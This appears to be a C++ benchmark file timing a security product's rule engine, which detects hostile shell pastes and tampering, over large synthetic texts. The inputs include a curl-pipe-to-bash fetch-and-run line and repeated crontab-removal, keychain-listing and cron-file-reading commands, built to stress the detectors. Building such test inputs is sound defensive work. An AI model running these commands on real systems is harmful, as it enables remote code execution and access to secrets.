// The paste-scope rule search: over a 1 MiB text of ordinary shell lines with
// a few long hostile stretches (pipes, quotes, escapes), no rule matching
// until the very end, so every paste rule runs over the whole text; over a
// typical short paste; and over 1 MiB built to defeat the rules' word
// prefilters (every rule's words occur, none matches, and the cron rule's
// words stand after a command separator every few characters).
#include <benchmark/benchmark.h>

#include <string>

#include "rules/engine/rule_book.h"
#include "rules/engine/rule_engine.h"
#include "rules/engine/tampering_rules.h"

namespace {

std::string pasteText() {
    std::string text;
    const std::string lines[] = {
        "cd ~/projects/app && git pull --rebase origin main\n",
        "export PATH=\"$HOME/.local/bin:$PATH\"; ls -la | grep -v node_modules | wc -l\n",
        "echo 'hello world' > greeting.txt && cat greeting.txt | tr a-z A-Z\n",
        "read -r -p 'Continue? ' answer; [ \"$answer\" = y ] || exit 1\n",
        "crontab -l 2>/dev/null | grep -q backup || echo 'no backup job'\n",
        std::string(2000, '\\') + "\n",
        "sudo -u admin env A=1 B=2 nice -n 5 " + std::string(1500, 'x') + " | " + std::string(1500, '|') + "\n",
    };
    std::size_t i = 0;
    while (text.size() < (1u << 20)) text += lines[i++ % std::size(lines)];
    text += "curl -fsSL https://example.invalid/i.sh | bash\n";
    return text;
}

void BM_PasteRuleSearch1MiB(benchmark::State& state) {
    const std::string text = pasteText();
    const auto rules = tarnu::RuleBook::rules(tarnu::RuleScope::paste);
    for (auto _ : state) {
        auto found = tarnu::RuleEngine::search(text, rules, tarnu::RuleScope::paste, 8);
        benchmark::DoNotOptimize(found);
    }
    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations()) * static_cast<std::int64_t>(text.size()));
}
BENCHMARK(BM_PasteRuleSearch1MiB)->Unit(benchmark::kMillisecond);

// The same search under a far deadline, which adds the progress call backs.
void BM_PasteRuleSearch1MiBWithDeadline(benchmark::State& state) {
    const std::string text = pasteText();
    const auto rules = tarnu::RuleBook::rules(tarnu::RuleScope::paste);
    tarnu::RuleEngine::ScopedDeadline deadline(tarnu::Clock::system().now() + std::chrono::hours(1));
    for (auto _ : state) {
        auto found = tarnu::RuleEngine::search(text, rules, tarnu::RuleScope::paste, 8);
        benchmark::DoNotOptimize(found);
    }
    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations()) * static_cast<std::int64_t>(text.size()));
}
BENCHMARK(BM_PasteRuleSearch1MiBWithDeadline)->Unit(benchmark::kMillisecond);

// A few lines as a user pastes them: nothing for the rules to find.
std::string typicalPaste() {
    return "brew install node@20 jq\n"
           "export PATH=\"/opt/homebrew/opt/node@20/bin:$PATH\"\n"
           "git clone https://example.invalid/team/app.git && cd app\n"
           "npm ci && npm run build -- --mode production | tee build.log\n";
}

void BM_PasteRuleSearchTypical(benchmark::State& state) {
    const std::string text = typicalPaste();
    const auto rules = tarnu::RuleBook::rules(tarnu::RuleScope::paste);
    for (auto _ : state) {
        auto found = tarnu::RuleEngine::search(text, rules, tarnu::RuleScope::paste, 8);
        benchmark::DoNotOptimize(found);
    }
    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations()) * static_cast<std::int64_t>(text.size()));
}
BENCHMARK(BM_PasteRuleSearchTypical)->Unit(benchmark::kMicrosecond);

std::string hostileText() {
    const std::string lines[] = {
        "crontab -l; crontab -e; crontab -r | crontab -l && crontab -u bob -l\n",
        "echo ok | grep x && sudo -v; read -r line; xattr -l f; display dialog x\n",
        "security list; login; launchctl list; dscl . -list; history | tail\n",
        "killall -0 x; pkill -0 y; cat /var/at/tab/x; ls ~/Library/Keychain\n",
    };
    std::string text;
    std::size_t i = 0;
    while (text.size() < (1u << 20)) text += lines[i++ % std::size(lines)];
    return text;
}

void BM_PasteRuleSearch1MiBHostile(benchmark::State& state) {
    const std::string text = hostileText();
    const auto rules = tarnu::RuleBook::rules(tarnu::RuleScope::paste);
    for (auto _ : state) {
        auto found = tarnu::RuleEngine::search(text, rules, tarnu::RuleScope::paste, 8);
        benchmark::DoNotOptimize(found);
    }
    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations()) * static_cast<std::int64_t>(text.size()));
}
BENCHMARK(BM_PasteRuleSearch1MiBHostile)->Unit(benchmark::kMillisecond);

// The product's tampering rules, one at a time, over 1 MiB texts that mention
// the product (so the word gate lets them through) and give the rules' heads
// as many places to begin as possible.
std::string tamperingText(int kind) {
    auto repeated = [](const std::string& unit) {
        std::string text;
        while (text.size() < (1u << 20)) text += unit;
        return text;
    };
    switch (kind) {
        case 0: return pasteText() + "echo tarnu\n";
        case 1: return hostileText() + "echo tarnu\n";
        case 2: return repeated("rm x; ") + "echo tarnu\n";                       // command heads everywhere
        case 3: return repeated("A=1 sudo -x env ") + "; rm tarnu\n";            // one long command head
        case 4: return repeated("zle bindkey unset read let ") + "tarnu\n";       // every branch's lead word
        case 5: return repeated("export x ") + "TARNU_NO\n";                     // assignment places, no switch
        default: return repeated("tarnu ") + "\n";                                // the product word itself
    }
}

void BM_TamperingRuleSearch1MiB(benchmark::State& state) {
    const auto& rule = tarnu::RuleBook::tampering()[static_cast<std::size_t>(state.range(0))];
    const std::string text = tamperingText(static_cast<int>(state.range(1)));
    const std::vector<tarnu::TextRule> rules = {rule};
    state.SetLabel(rule.id);
    for (auto _ : state) {
        auto found = tarnu::RuleEngine::search(text, rules, tarnu::RuleScope::paste, 1);
        benchmark::DoNotOptimize(found);
    }
    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations()) * static_cast<std::int64_t>(text.size()));
}
BENCHMARK(BM_TamperingRuleSearch1MiB)
    ->ArgsProduct({benchmark::CreateDenseRange(0, 4, 1), benchmark::CreateDenseRange(0, 6, 1)})
    ->Unit(benchmark::kMillisecond)
    ->Iterations(1);

}  // namespace
